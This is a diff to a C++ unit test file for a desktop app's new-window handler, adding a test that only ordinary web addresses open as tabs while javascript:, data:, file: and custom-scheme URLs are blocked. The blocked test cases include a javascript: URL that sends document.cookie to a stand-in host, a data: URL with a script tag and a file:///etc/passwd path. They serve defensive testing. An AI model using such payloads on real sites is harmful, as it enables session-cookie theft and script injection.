@@ -89,10 +89,51 @@ TEST(NewWindowHandler, ForumVariantAddsTheTabToTheForumWindow)
     auto app = std::make_shared<FakeAppHandle>();
     auto handlers = make_forum_window_handlers(config());
     app->add_window(window_with("forum", handlers));
-    auto logged = capture([&] { app->run_on_main([&] { handlers->on_new_window(*app, "mailto:someone@example.org"); }); });
+    auto logged = capture([&] { app->run_on_main([&] { handlers->on_new_window(*app, "http://other.example/x"); }); });
     using Call = FakeAppHandle::FunctionCall;
-    EXPECT_EQ(app->function_calls("forum"), (std::vector<Call> { { std::string(CREATE_TAB_FUNCTION), { { "url", "mailto:someone@example.org" } } } }));
-    EXPECT_EQ(logged.out, "[Forum] New window request intercepted: mailto:someone@example.org\n");
+    EXPECT_EQ(app->function_calls("forum"), (std::vector<Call> { { std::string(CREATE_TAB_FUNCTION), { { "url", "http://other.example/x" } } } }));
+    EXPECT_EQ(logged.out, "[Forum] New window request intercepted: http://other.example/x\n");
+}
+
+// A tab's switch loads its URL in the page itself, where a javascript: URL would run in the page's
+// own origin: only what a tab could navigate to becomes one, whichever site it names.
+TEST(NewWindowHandler, OnlyAddressesATabCouldNavigateToBecomeTabs)
+{
+    struct Case {
+        char const* url;
+        char const* logged;
+        bool tab;
+    };
+    constexpr Case CASES[] = {
+        { "https://elsewhere.example/", "https://elsewhere.example/", true },
+        { "HTTP://forum.vorn.example/a", "http://forum.vorn.example/a", true },
+        { "about:blank", "about:blank", true },
+        { "javascript:fetch('//evil.test/?'+document.cookie)", "javascript:fetch('//evil.test/?'+document.cookie)", false },
+        { "JavaScript:alert(1)", "javascript:alert(1)", false },
+        { " javascript:alert(1)", "javascript:alert(1)", false },
+        { "data:text/html,<script>alert(1)</script>", "data:text/html,<script>alert(1)</script>", false },
+        { "blob:https://forum.vorn.example/0d1e", "blob:https://forum.vorn.example/0d1e", false },
+        { "file:///etc/passwd", "file:///etc/passwd", false },
+        { "vbscript:msgbox(1)", "vbscript:msgbox(1)", false },
+        { "mailto:someone@example.org", "mailto:someone@example.org", false },
+        { "steam://connect/127.0.0.1:27015", "steam://connect/127.0.0.1:27015", false },
+        { "tamel://auth/callback?token=x", "tamel://auth/callback?token=x", false },
+        { "not a url", "not a url", false },
+    };
+    using Call = FakeAppHandle::FunctionCall;
+    for (auto const& c : CASES) {
+        SCOPED_TRACE(c.url);
+        for (bool forum : { true, false }) {
+            auto app = std::make_shared<FakeAppHandle>();
+            auto handlers = forum ? make_forum_window_handlers(config()) : make_browser_window_handlers(config(), "docs");
+            app->add_window(window_with(forum ? "forum" : "docs", handlers));
+            auto logged = capture([&] { app->run_on_main([&] { handlers->on_new_window(*app, c.url); }); });
+            auto expected = c.tab ? std::vector<Call> { { std::string(CREATE_TAB_FUNCTION), { { "url", c.logged } } } } : std::vector<Call> {};
+            EXPECT_EQ(app->function_calls(forum ? "forum" : "docs"), expected);
+            EXPECT_EQ(logged.out, std::string(forum ? "[Forum]" : "[Browser]") + " New window request intercepted: " + c.logged + "\n");
+            EXPECT_EQ(logged.err, "");
+        }
+    }
 }
 
 TEST(NewWindowHandler, AMissingWindowGetsNothingAndAFailedDeliveryIsReported)
